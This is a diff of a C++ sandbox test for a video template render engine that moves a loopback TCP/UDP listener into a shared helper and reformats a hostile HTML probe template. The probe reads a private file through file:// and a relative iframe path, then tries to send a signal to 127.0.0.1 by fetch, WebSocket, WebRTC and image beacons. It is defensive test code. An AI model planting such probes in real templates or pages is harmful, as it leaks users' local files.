@@ -1,19 +1,14 @@
 #include "internal/post/render/engine.h"
 
-#include <arpa/inet.h>
 #include <gtest/gtest.h>
-#include <netinet/in.h>
-#include <poll.h>
-#include <sys/socket.h>
-#include <unistd.h>
 
 #include <filesystem>
-#include <mutex>
 #include <thread>
 
 #include "base/testing/testing.h"
 #include "internal/post/render/scene.h"
 #include "internal/post/template/registry.h"
+#include "platform/cdp/testing.h"
 
 namespace corvanta::post::render {
 namespace {
@@ -183,65 +178,8 @@ TEST_F(PostEngine, SpringRiseUnitsMoveBetweenFrames) {
   EXPECT_EQ(failed.error().message(), "场景初始化失败: 动效字幕预设未注册: missing");
 }
 
-// What reaches a TCP and a UDP listener on 127.0.0.1 while a hostile template renders.
-class Listener {
- public:
-  Listener() {
-    for (int type : {SOCK_STREAM, SOCK_DGRAM}) {
-      int fd = ::socket(AF_INET, type | SOCK_CLOEXEC, 0);
-      sockaddr_in a{};
-      a.sin_family = AF_INET;
-      a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
-      ::bind(fd, reinterpret_cast<sockaddr*>(&a), sizeof a);
-      if (type == SOCK_STREAM) ::listen(fd, 64);
-      socklen_t len = sizeof a;
-      ::getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len);
-      (type == SOCK_STREAM ? tcp_ : udp_) = fd;
-      (type == SOCK_STREAM ? tcp_port : udp_port) = ntohs(a.sin_port);
-    }
-    thread_ = std::jthread([this](std::stop_token st) {
-      while (!st.stop_requested()) {
-        pollfd p[2] = {{tcp_, POLLIN, 0}, {udp_, POLLIN, 0}};
-        if (::poll(p, 2, 50) <= 0) continue;
-        char buf[512] = {};
-        if (p[0].revents) {
-          int c = ::accept4(tcp_, nullptr, nullptr, SOCK_CLOEXEC);
-          timeval tv{1, 0};
-          ::setsockopt(c, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
-          ssize_t n = ::recv(c, buf, sizeof buf - 1, 0);
-          std::string first(buf, size_t(std::max<ssize_t>(n, 0)));
-          record("tcp " + first.substr(0, first.find('\r')));
-          ::close(c);
-        }
-        if (p[1].revents) record("udp " + std::to_string(::recv(udp_, buf, sizeof buf, 0)) + " bytes");
-      }
-    });
-  }
-  ~Listener() {
-    thread_.request_stop();
-    thread_.join();
-    ::close(tcp_);
-    ::close(udp_);
-  }
-  std::vector<std::string> hits() {
-    std::lock_guard lock(mu_);
-    return hits_;
-  }
-  int tcp_port = 0, udp_port = 0;
-
- private:
-  void record(std::string h) {
-    std::lock_guard lock(mu_);
-    hits_.push_back(std::move(h));
-  }
-  int tcp_ = -1, udp_ = -1;
-  std::mutex mu_;  // guards hits_
-  std::vector<std::string> hits_;
-  std::jthread thread_;
-};
-
 TEST_F(PostEngine, TemplatesReachNoNetworkAndNoFileOutsideTheirFolder) {
-  Listener net;
+  cdptest::Listener net;
   std::string tcp = std::to_string(net.tcp_port), udp = std::to_string(net.udp_port);
   std::string secret = dir.str() + "/private/secret.png";
   std::filesystem::create_directories(dir / "private");
@@ -250,29 +188,17 @@ TEST_F(PostEngine, TemplatesReachNoNetworkAndNoFileOutsideTheirFolder) {
                   .ok());
   // The template reports what it could read through the only channel left to it: its own
   // picture (a white square when the private picture loaded).
-  std::string entry =
-      dir.write("tpl/1080x1920/probe.html",
-                "<html><head><style>body{margin:0;background:#000}#flag{width:100px;height:100px}</style></head><body>"
-                "<div id=flag></div><img data-slot=video src=\"{{image}}\" style='width:10px;height:10px'>"
-                "<img src='file://" +
-                    secret +
-                    "' onload=\"document.getElementById('flag').style.background='#fff';"
-                    "fetch('http://127.0.0.1:" +
-                    tcp +
-                    "/size-'+this.naturalWidth).catch(()=>{})\">"
-                    "<iframe src='../../private/secret.png'></iframe>"
-                    "<script>"
-                    "try{new WebSocket('ws://127.0.0.1:" +
-                    tcp +
-                    "/websocket-exfil').onerror=()=>{};}catch(e){}"
-                    "try{const pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" +
-                    udp +
-                    "'}]});"
-                    "pc.createDataChannel('x');pc.createOffer().then(o=>pc.setLocalDescription(o));}catch(e){}"
-                    "new Image().src='http://127.0.0.1:" +
-                    tcp +
-                    "/image';"
-                    "</script></body></html>");
+  std::string html = "<html><head><style>body{margin:0;background:#000}#flag{width:100px;height:100px}</style>";
+  html += "</head><body><div id=flag></div><img data-slot=video src=\"{{image}}\" style='width:10px;height:10px'>";
+  html += "<img src='file://" + secret + "' onload=\"document.getElementById('flag').style.background='#fff';";
+  html += "fetch('http://127.0.0.1:" + tcp + "/size-'+this.naturalWidth).catch(()=>{})\">";
+  html += "<iframe src='../../private/secret.png'></iframe><script>";
+  html += "try{new WebSocket('ws://127.0.0.1:" + tcp + "/websocket-exfil').onerror=()=>{};}catch(e){}";
+  html += "try{const pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" + udp + "'}]});";
+  html += "pc.createDataChannel('x');pc.createOffer().then(o=>pc.setLocalDescription(o));}catch(e){}";
+  html += "new Image().src='http://127.0.0.1:" + tcp + "/image';";
+  html += "</script></body></html>";
+  std::string entry = dir.write("tpl/1080x1920/probe.html", html);
   tpl::Descriptor d;
   d.ID = "probe";
   d.Entry = entry;
